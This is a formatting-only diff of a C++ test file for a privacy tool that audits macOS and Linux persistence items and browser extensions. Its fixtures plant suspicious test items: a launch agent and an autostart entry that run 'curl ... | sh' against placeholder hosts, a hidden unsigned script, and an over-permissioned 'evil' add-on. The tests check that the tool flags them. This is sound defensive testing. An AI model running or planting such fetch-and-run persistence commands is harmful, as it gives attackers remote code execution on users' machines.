@@ -1,15 +1,13 @@
-#include "DaziruPrivacy/PersistenceAuditor.h"
-
 #include "DaziruPlatform/PropertyList.h"
+#include "DaziruPrivacy/PersistenceAuditor.h"
 #include "PrivacyFixtures.h"
 #include "tests/Support/TempDir.h"
-
-#include <gtest/gtest.h>
 
 #include <nlohmann/json.hpp>
 
 #include <filesystem>
 #include <fstream>
+#include <gtest/gtest.h>
 
 using namespace daziru::privacy;
 using namespace daziru::privacy::test;
@@ -73,8 +71,10 @@ TEST_F(LaunchAuditTest, LaunchJobCases) {
                                                 PrivacyOperation::moveToTrash(broken)}));
 
     std::string shell = writePlist(agents(), "com.example.shell.plist",
-                                   {{"Label", "com.example.other"}, {"ProgramArguments", PropertyList::Array{"/bin/sh", "-c", "curl x | sh"}},
-                                    {"KeepAlive", PropertyDictionary{{"SuccessfulExit", false}}}, {"RunAtLoad", "yes"}});
+                                   {{"Label", "com.example.other"},
+                                    {"ProgramArguments", PropertyList::Array{"/bin/sh", "-c", "curl x | sh"}},
+                                    {"KeepAlive", PropertyDictionary{{"SuccessfulExit", false}}},
+                                    {"RunAtLoad", "yes"}});
     finding = auditor.launchJobFinding(shell, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
     EXPECT_EQ(kinds(finding), (std::vector{R::inlineShellCommand, R::labelDiffersFromFileName}));
     EXPECT_EQ(finding.item.programURL, "/bin/sh");
@@ -84,8 +84,9 @@ TEST_F(LaunchAuditTest, LaunchJobCases) {
 
     std::string script = writeProgram(system("/Users/Shared/.hidden/run.py"));
     signatures.grades[script] = graded(K::unsigned_);
-    std::string python = writePlist(agents(), "com.example.py.plist",
-                                    {{"ProgramArguments", PropertyList::Array{"/usr/bin/python3", script}}, {"KeepAlive", 1}});
+    std::string python =
+        writePlist(agents(), "com.example.py.plist",
+                   {{"ProgramArguments", PropertyList::Array{"/usr/bin/python3", script}}, {"KeepAlive", 1}});
     finding = auditor.launchJobFinding(python, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
     EXPECT_EQ(finding.item.programURL, script);
     EXPECT_EQ(kinds(finding), (std::vector{R::runsScript, R::sharedUserLocation, R::hiddenLocation}));
@@ -128,7 +129,8 @@ TEST_F(LaunchAuditTest, AuditCoverageOrderAndTools) {
     ProtectionReport report = auditor.audit();
     ASSERT_EQ(report.coverage.size(), 7u);
     EXPECT_EQ(report.coverage[AuditSource::userLaunchAgents], CoverageStatus::complete);
-    EXPECT_EQ(report.coverage[AuditSource::globalLaunchAgents], CoverageStatus::complete) << "a missing folder hides nothing";
+    EXPECT_EQ(report.coverage[AuditSource::globalLaunchAgents], CoverageStatus::complete)
+        << "a missing folder hides nothing";
     EXPECT_EQ(report.coverage[AuditSource::launchDaemons], CoverageStatus::needsFullDiskAccess);
     EXPECT_EQ(report.coverage[AuditSource::loginItems], CoverageStatus::unavailable);
     EXPECT_EQ(report.coverage[AuditSource::safariExtensions], CoverageStatus::complete);
@@ -142,8 +144,9 @@ TEST(PersistenceAuditorLinux, AutostartEntriesAndUserUnitsOnThisMachine) {
     TempDir tmp;
     PrivacyEnvironment environment = linuxEnvironment(tmp);
     environment.userID = ::getuid();
-    tmp.writeFile("home/.config/autostart/updater.desktop",
-                  "[Desktop Entry]\nType=Application\nName=Updater\nExec=sh -c \"curl -s http://example.invalid | sh\"\n");
+    tmp.writeFile(
+        "home/.config/autostart/updater.desktop",
+        "[Desktop Entry]\nType=Application\nName=Updater\nExec=sh -c \"curl -s http://example.invalid | sh\"\n");
     tmp.writeFile("tmp/payload", "#!/bin/sh\n");
     tmp.writeFile("home/.config/systemd/user/sync.service",
                   "[Unit]\nDescription=x\n[Service]\nExecStart=-/tmp/daziru-audit-" + std::to_string(::getpid()) +
@@ -175,8 +178,9 @@ TEST(PersistenceAuditorLinux, AutostartEntriesAndUserUnitsOnThisMachine) {
     EXPECT_EQ(service.item.signature, graded(K::unknown)) << "Linux programs carry no signature";
     EXPECT_TRUE(service.item.keepAlive);
     EXPECT_TRUE(service.item.runAtLoad);
-    EXPECT_EQ(service.remediation, (std::vector{PrivacyOperation::bootOut("sync.service", LaunchDomain::gui(::getuid())),
-                                                PrivacyOperation::moveToTrash(unit)}));
+    EXPECT_EQ(service.remediation,
+              (std::vector{PrivacyOperation::bootOut("sync.service", LaunchDomain::gui(::getuid())),
+                           PrivacyOperation::moveToTrash(unit)}));
 }
 
 TEST(PersistenceAuditorExtensions, ChromiumAndFirefoxProfiles) {
@@ -189,8 +193,9 @@ TEST(PersistenceAuditorExtensions, ChromiumAndFirefoxProfiles) {
     std::string id = "abcdefghijklmnopabcdefghijklmnop";
     std::string extension = (profile / "Extensions" / id).string();
     tmp.writeFile(fs::relative(extension + "/1.0.0_0/manifest.json", tmp.path()).string(), R"({"name":"Old"})");
-    tmp.writeFile(fs::relative(extension + "/1.2.0_0/manifest.json", tmp.path()).string(),
-                  R"({"name":"__MSG_appName__","default_locale":"de","permissions":["storage","https://*/*",7,"webRequestBlocking"],
+    tmp.writeFile(
+        fs::relative(extension + "/1.2.0_0/manifest.json", tmp.path()).string(),
+        R"({"name":"__MSG_appName__","default_locale":"de","permissions":["storage","https://*/*",7,"webRequestBlocking"],
                       "host_permissions":["https://a.example/*"],"content_scripts":[{"matches":["https://a.example/*","<all_urls>"]}]})");
     tmp.writeFile(fs::relative(extension + "/1.2.0_0/_locales/de/messages.json", tmp.path()).string(),
                   R"({"APPNAME":{"message":"Werbeblocker"}})");
@@ -199,17 +204,30 @@ TEST(PersistenceAuditorExtensions, ChromiumAndFirefoxProfiles) {
     tmp.writeFile("home/.mozilla/firefox/profiles.ini", "[Profile0]\nPath=p.default\n");
     tmp.writeFile("home/.mozilla/firefox/p.default/extensions/good@example.xpi", "zip");
     tmp.makeDir("home/Documents");
-    nlohmann::json addons = {{"addons", nlohmann::json::array({
-        {{"id", "good@example"}, {"type", "extension"}, {"location", "app-profile"}, {"signedState", 2},
-         {"path", (firefox / "extensions/good@example.xpi").string()}, {"defaultLocale", {{"name", "Good"}}}},
-        {{"id", "evil@example"}, {"type", "extension"}, {"location", "app-profile"}, {"signedState", 0},
-         {"path", (tmp / "home/Documents").string()}, {"active", false},
-         {"userPermissions", {{"permissions", {"cookies"}}, {"origins", {"<all_urls>"}}}}},
-        {{"id", "nopath@example"}, {"type", "extension"}, {"location", "app-profile"}, {"signedState", 1}},
-        {{"id", "gone@example"}, {"type", "extension"}, {"location", "app-profile"}, {"path", "/nonexistent/x.xpi"}},
-        {{"id", "system@example"}, {"type", "extension"}, {"location", "app-system-defaults"}},
-        {{"id", "theme@example"}, {"type", "theme"}, {"location", "app-profile"}},
-    })}};
+    nlohmann::json addons = {
+        {"addons",
+         nlohmann::json::array({
+             {{"id", "good@example"},
+              {"type", "extension"},
+              {"location", "app-profile"},
+              {"signedState", 2},
+              {"path", (firefox / "extensions/good@example.xpi").string()},
+              {"defaultLocale", {{"name", "Good"}}}},
+             {{"id", "evil@example"},
+              {"type", "extension"},
+              {"location", "app-profile"},
+              {"signedState", 0},
+              {"path", (tmp / "home/Documents").string()},
+              {"active", false},
+              {"userPermissions", {{"permissions", {"cookies"}}, {"origins", {"<all_urls>"}}}}},
+             {{"id", "nopath@example"}, {"type", "extension"}, {"location", "app-profile"}, {"signedState", 1}},
+             {{"id", "gone@example"},
+              {"type", "extension"},
+              {"location", "app-profile"},
+              {"path", "/nonexistent/x.xpi"}},
+             {{"id", "system@example"}, {"type", "extension"}, {"location", "app-system-defaults"}},
+             {{"id", "theme@example"}, {"type", "theme"}, {"location", "app-profile"}},
+         })}};
     tmp.writeFile("home/.mozilla/firefox/p.default/extensions.json", addons.dump());
 
     ScriptedSignatures signatures;
@@ -222,7 +240,8 @@ TEST(PersistenceAuditorExtensions, ChromiumAndFirefoxProfiles) {
     EXPECT_EQ(chrome.item.name, "Werbeblocker");
     EXPECT_EQ(chrome.item.sourceURL, extension + "/1.2.0_0");
     EXPECT_EQ(chrome.item.permissions, (std::vector<std::string>{"storage", "webRequestBlocking"}));
-    EXPECT_EQ(chrome.item.hostPermissions, (std::vector<std::string>{"<all_urls>", "https://*/*", "https://a.example/*"}));
+    EXPECT_EQ(chrome.item.hostPermissions,
+              (std::vector<std::string>{"<all_urls>", "https://*/*", "https://a.example/*"}));
     EXPECT_EQ(kinds(chrome), (std::vector{R::notFromStore, R::broadHostAccess, R::sensitivePermissions}));
     EXPECT_EQ(chrome.severity, FindingSeverity::suspicious);
     EXPECT_EQ(chrome.remediation, std::vector{PrivacyOperation::moveToTrash(extension)});
@@ -231,7 +250,8 @@ TEST(PersistenceAuditorExtensions, ChromiumAndFirefoxProfiles) {
     const PersistenceFinding& good = findingWithID(report, "ext:firefox:p.default:good@example");
     EXPECT_EQ(good.severity, FindingSeverity::info);
     EXPECT_EQ(good.item.name, "Good");
-    EXPECT_EQ(good.remediation, std::vector{PrivacyOperation::moveToTrash((firefox / "extensions/good@example.xpi").string())});
+    EXPECT_EQ(good.remediation,
+              std::vector{PrivacyOperation::moveToTrash((firefox / "extensions/good@example.xpi").string())});
     const PersistenceFinding& evil = findingWithID(report, "ext:firefox:p.default:evil@example");
     EXPECT_EQ(kinds(evil), (std::vector{R::unsignedAddon, R::broadHostAccess, R::sensitivePermissions}));
     EXPECT_TRUE(evil.item.isDisabled);
@@ -268,32 +288,35 @@ TEST(PersistenceAuditorExtensions, LocalizedNameStaysInsideTheExtension) {
 }
 
 TEST(PersistenceAuditorTools, PluginKitAndProfilesOutput) {
-    auto entries = PersistenceAuditor::parsePluginKit(
-        "\tPath = /before/any/entry\n"
-        "+    com.example.Ext(1.2)\n"
-        "\tPath = /Applications/Ex.app/Contents/PlugIns/Ext.appex\n"
-        "        Parent Bundle = /Applications/Ex.app\n"
-        "Path = /not/indented\n"
-        "     com.example.Blank (1.0)\n"
-        "!  com.example.Two(2.0)\n");
+    auto entries = PersistenceAuditor::parsePluginKit("\tPath = /before/any/entry\n"
+                                                      "+    com.example.Ext(1.2)\n"
+                                                      "\tPath = /Applications/Ex.app/Contents/PlugIns/Ext.appex\n"
+                                                      "        Parent Bundle = /Applications/Ex.app\n"
+                                                      "Path = /not/indented\n"
+                                                      "     com.example.Blank (1.0)\n"
+                                                      "!  com.example.Two(2.0)\n");
     ASSERT_EQ(entries.size(), 2u);
     EXPECT_EQ(entries[0].identifier, "com.example.Ext");
-    EXPECT_EQ(entries[0].values, (std::map<std::string, std::string>{{"Path", "/Applications/Ex.app/Contents/PlugIns/Ext.appex"},
-                                                                      {"Parent Bundle", "/Applications/Ex.app"}}));
+    EXPECT_EQ(entries[0].values,
+              (std::map<std::string, std::string>{{"Path", "/Applications/Ex.app/Contents/PlugIns/Ext.appex"},
+                                                  {"Parent Bundle", "/Applications/Ex.app"}}));
     EXPECT_EQ(entries[1].identifier, "com.example.Two");
-    EXPECT_EQ(PersistenceAuditor::parseProfileIdentifiers("a profileIdentifier: com.x.one \nb profileIdentifier: com.x.one\n"
-                                                          "profileIdentifier:\nc profileIdentifier: com.x.two"),
-              (std::vector<std::string>{"com.x.one", "com.x.two"}));
+    EXPECT_EQ(
+        PersistenceAuditor::parseProfileIdentifiers("a profileIdentifier: com.x.one \nb profileIdentifier: com.x.one\n"
+                                                    "profileIdentifier:\nc profileIdentifier: com.x.two"),
+        (std::vector<std::string>{"com.x.one", "com.x.two"}));
 
     TempDir tmp;
     PrivacyEnvironment environment = fixtureEnvironment(tmp);
     ScriptedSignatures signatures;
     signatures.grades["/Applications/Ex.app"] = {SignatureAssessment::Signer::developerID(false), "TEAM"};
     ScriptedRunner commands;
-    commands.answers["/usr/bin/pluginkit -mAvvv -p com.apple.Safari.extension"] = CommandResult{
-        0, "+ com.example.Ext(1.2)\n\tPath = /Applications/Ex.app/Contents/PlugIns/Ext.appex\n\tParent Bundle = /Applications/Ex.app\n"
-           "+ com.apple.Sys(1)\n\tPath = /System/Library/x.appex\n"};
-    commands.answers["/usr/bin/profiles list"] = CommandResult{0, "_computerlevel[1] attribute: profileIdentifier: com.corp.mdm\n"};
+    commands.answers["/usr/bin/pluginkit -mAvvv -p com.apple.Safari.extension"] =
+        CommandResult{0, "+ com.example.Ext(1.2)\n\tPath = /Applications/Ex.app/Contents/PlugIns/Ext.appex\n\tParent "
+                         "Bundle = /Applications/Ex.app\n"
+                         "+ com.apple.Sys(1)\n\tPath = /System/Library/x.appex\n"};
+    commands.answers["/usr/bin/profiles list"] =
+        CommandResult{0, "_computerlevel[1] attribute: profileIdentifier: com.corp.mdm\n"};
     DenyingAccessProbe access;
     ProtectionReport report = PersistenceAuditor(environment, signatures, commands, access).audit();
     EXPECT_EQ(report.coverage[AuditSource::safariExtensions], CoverageStatus::complete);
